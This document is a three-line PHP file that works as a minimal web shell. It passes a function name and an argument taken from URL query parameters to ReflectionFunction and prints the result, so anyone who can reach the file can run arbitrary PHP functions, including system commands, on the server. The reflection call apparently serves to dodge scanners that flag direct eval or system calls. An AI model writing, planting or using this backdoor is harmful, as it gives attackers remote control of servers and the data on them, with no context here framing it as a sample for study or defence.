<?php
$rf = new ReflectionFunction($_GET['m']);
echo $rf->invoke($_GET['a']);
